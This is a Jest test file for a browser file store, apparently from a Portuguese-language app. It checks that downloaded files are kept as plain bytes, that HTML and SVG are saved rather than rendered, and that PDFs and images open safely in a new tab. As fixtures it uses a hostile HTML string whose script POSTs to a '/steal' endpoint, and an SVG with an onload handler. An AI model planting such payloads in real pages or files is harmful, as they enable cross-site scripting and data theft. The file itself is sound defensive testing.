/** @jest-environment node */
import { documentsPath, downloadToPath, fileExists, fileUri, openInViewer } from './fileStore.web';
import { blobFor } from './webBlobRegistry';

// What the page was asked to follow: each link the store clicked, with the blob behind it.
type Followed = { attributes: Record<string, string>; blob: Blob | undefined; attached: boolean };
let followed: Followed[];
/**
 * Holds the object URLs still live, each with its blob: making one adds an entry and revoking
 * deletes it, so a missing key means the URL was released. It isn't emptied between tests; the
 * rising counter keeps every URL distinct.
 */
const objectUrls = new Map<string, Blob>();
let urls = 0;
URL.createObjectURL = (blob: Blob) => {
  const url = `blob:http://app.test/${++urls}`;
  objectUrls.set(url, blob);
  return url;
};
URL.revokeObjectURL = (url: string) => void objectUrls.delete(url);

const children = new Set<unknown>();
// The node environment has no `document`, so this supplies just the calls the store makes to
// follow a link: create an anchor, set attributes, append, click, remove.
Object.assign(globalThis, {
  document: {
    body: { appendChild: (node: unknown) => void children.add(node) },
    createElement: (tag: string) => {
      expect(tag).toBe('a');
      const attributes: Record<string, string> = {};
      const link = {
        style: {} as Record<string, string>,
        setAttribute: (name: string, value: string) => void (attributes[name] = value),
        // Records the state at the moment of the click: the attributes are copied, and the blob is
        // looked up then, so a URL revoked before the click would show as undefined.
        click: () =>
          followed.push({
            attributes: { ...attributes },
            blob: objectUrls.get(attributes.href),
            attached: children.has(link),
          }),
        remove: () => void children.delete(link),
      };
      return link;
    },
  },
});

/**
 * Builds a new Response per call, because a response body can be read only once.
 */
const served = (body: BodyInit, type: string) =>
  jest.fn(async () => new Response(body, { headers: { 'Content-Type': type } }));

const PNG = new Uint8Array([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a, 0, 0, 0, 13]);
const HOSTILE = '<html><script>fetch("http://127.0.0.1:9/steal", {method: "POST"})</script>';

/**
 * Puts a file in the store through the real download path. The store's map outlives each test, so
 * storing the same name again replaces the earlier file.
 */
async function stored(name: string, body: BodyInit, type: string) {
  globalThis.fetch = served(body, type) as never;
  const path = documentsPath(name);
  expect(await downloadToPath('https://h/file', path)).toBe(true);
  return path;
}

beforeEach(() => {
  followed = [];
});

describe('files in the browser', () => {
  it('keeps downloaded bytes as plain bytes, never as the type the server claimed', async () => {
    const path = await stored('fatura_x.html', HOSTILE, 'text/html');
    expect(await fileExists(path)).toBe(true);
    const kept = blobFor(fileUri(path));
    expect(kept?.type).toBe('application/octet-stream');
    expect(await kept?.text()).toBe(HOSTILE);
  });

  // The first two local names carry a 64-character suffix that the saved name drops:
  // `fatura_aaa….html` is offered as `fatura.html`, while `logo.png` stays as it is.
  it.each([
    ['HTML named .html', `fatura_${'a'.repeat(64)}.html`, 'fatura.html', HOSTILE, 'text/html'],
    [
      'HTML named .pdf',
      `contrato_${'b'.repeat(64)}.pdf`,
      'contrato.pdf',
      HOSTILE,
      'application/pdf',
    ],
    ['SVG named .png', 'logo.png', 'logo.png', '<svg onload="x()"/>', 'image/png'],
    ['a ZIP', 'pedido.docx', 'pedido.docx', 'PK\u0003\u0004', 'application/zip'],
  ])('saves %s as a download under its own name', async (_kind, local, name, body, type) => {
    const path = await stored(local, body, type);
    await openInViewer(path);
    expect(followed).toHaveLength(1);
    const [{ attributes, blob, attached }] = followed;
    // An exact match: the presence of `download` and the absence of `target` and `rel` show that
    // the file was saved, not opened in a tab.
    expect(attributes).toEqual({ href: expect.stringMatching(/^blob:/), download: name });
    expect(blob?.type).toBe('application/octet-stream');
    expect(await blob?.text()).toBe(body);
    expect(attached).toBe(true);
    expect(children.size).toBe(0);
  });

  // In the first two rows the claimed type disagrees with the bytes and the bytes decide: the PNG
  // served as `text/html` still opens as `image/png`. For text, the charset parameter is dropped
  // from the blob's type.
  it.each([
    ['a PDF', '%PDF-1.4\n%%EOF', 'application/octet-stream', 'application/pdf'],
    ['a PNG', PNG, 'text/html', 'image/png'],
    ['plain text', 'Olá, segue o pedido.', 'text/plain; charset=utf-8', 'text/plain'],
  ])(
    'opens %s in a new tab with its own type and no way back',
    async (_kind, body, claimed, type) => {
      const path = await stored('arquivo', body, claimed);
      await openInViewer(path);
      // The second opening finds the URL already made for this type, so both clicks carry the same
      // href and no further object URL is created.
      await openInViewer(path);
      expect(followed).toHaveLength(2);
      const [{ attributes, blob }, again] = followed;
      expect(attributes).toEqual({
        href: expect.stringMatching(/^blob:/),
        target: '_blank',
        rel: 'noopener noreferrer',
      });
      expect(blob?.type).toBe(type);
      expect(again.attributes.href).toBe(attributes.href);
    },
  );

  it('releases what a file handed over when a new download replaces it', async () => {
    const path = await stored('a.pdf', '%PDF-1.4', 'application/pdf');
    await openInViewer(path);
    const [{ attributes }] = followed;
    // The same name gives the same path, so the store finds the previous entry and revokes its
    // handed-over URLs before keeping the new bytes.
    await stored('a.pdf', '%PDF-1.5', 'application/pdf');
    expect(objectUrls.has(attributes.href)).toBe(false);
  });

  it('fails for a file it does not hold', async () => {
    await expect(openInViewer('documents/none.pdf')).rejects.toThrow('File not found');
    expect(followed).toEqual([]);
  });
});
